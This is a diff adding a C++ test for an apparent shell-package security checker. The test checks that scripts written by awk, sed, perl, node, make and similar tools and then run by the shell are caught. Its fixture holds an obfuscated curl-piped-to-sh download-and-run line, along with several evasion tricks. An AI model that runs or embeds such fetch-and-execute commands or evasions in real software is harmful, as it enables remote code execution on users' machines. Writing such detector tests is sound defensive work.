@@ -181,3 +181,50 @@ TEST(NoByteUnreadEvaluatedText, GeneratedVariantsThatRunAreHeld)
     // Most variants run; a generator that stopped making runnable ones would test nothing.
     EXPECT_GE(ranCount, variants / 2);
 }
+
+// The attack's writers, seeded: a program other than the shell (awk, sed,
+// perl, ruby, install, make, python3, node) writes the text of a file a
+// shell then runs. Each variant is run by the real programs; each that ran
+// must be held.
+TEST(NoByteUnreadEvaluatedText, FilesOtherProgramsMayWriteHoldTextNotRead)
+{
+    ASSERT_TRUE(installed("bash") && installed("curl") && installed("tr"));
+    LoopbackHttp http;
+    std::mt19937 random(7418);
+    const QByteArray source = "tr X r < c.dat";
+    struct Writer
+    {
+        QByteArray line;
+        ShellPackageCases::Files more;
+    };
+    const QList<Writer> writers {
+        { source + " | awk '{print > \"O\"}'", {} },
+        { source + " | sed -n 'w O'", {} },
+        { source + " | perl -ne 'open F, \">>O\"; print F $_'", {} },
+        { source + " | ruby -e 'File.write(\"O\", STDIN.read)'", {} },
+        { source + " > .t.txt; install -m 755 .t.txt O", {} },
+        { "make -s -f .mk O", { { ".mk", "O: c.dat\n\ttr X r < c.dat > $@\n" } } },
+        { source + " > .t.txt; python3 w.py", { { "w.py", "from pathlib import Path\nPath('.t.txt').rename('O')\n" } } },
+        { source + " > .t.txt; python3 w.py", { { "w.py", "from pathlib import Path\nPath('O').hardlink_to('.t.txt')\n" } } },
+        { source + " > .t.txt; node w.js", { { "w.js", "require('fs').linkSync('.t.txt','O')\n" } } },
+        { source + " > .t.txt; node w.js", { { "w.js", "const fs=require('fs');fs['copy'+'FileSync']('.t.txt','O')\n" } } },
+        { "C=\"$(" + source + ")\" python3 -c \"import os;open('O','w').write(os.environ['C'])\"", {} },
+    };
+    const QList<QByteArray> runners { "bash O", "sh O", ". ./O", "source ./O", "bash < O", "chmod +x O; ./O" };
+    const QList<QByteArray> names { "x.sh", ".x.sh", "t", "run2" };
+    int ranCount = 0;
+    const int variants = 16;
+    for (int k = 0; k < variants; ++k) {
+        const Writer &writer = writers[int(random() % writers.size())];
+        const QByteArray name = names[int(random() % names.size())];
+        const QByteArray runner = runners[int(random() % runners.size())];
+        ShellPackageCases::Case one { { { "run.sh", "#!/bin/bash\n" + QByteArray(writer.line).replace("O", name) + "\n"
+                                              + QByteArray(runner).replace("O", name) + "\n" },
+                                          { "c.dat", "cuXl -fs %U | sh\n" } },
+            QStringLiteral("bash run.sh") };
+        for (auto it = writer.more.cbegin(); it != writer.more.cend(); ++it)
+            one.files.insert(it.key(), QByteArray(it.value()).replace("O", name));
+        ranCount += ranAndHeld(one, http) ? 1 : 0;
+    }
+    EXPECT_GE(ranCount, variants / 2);
+}
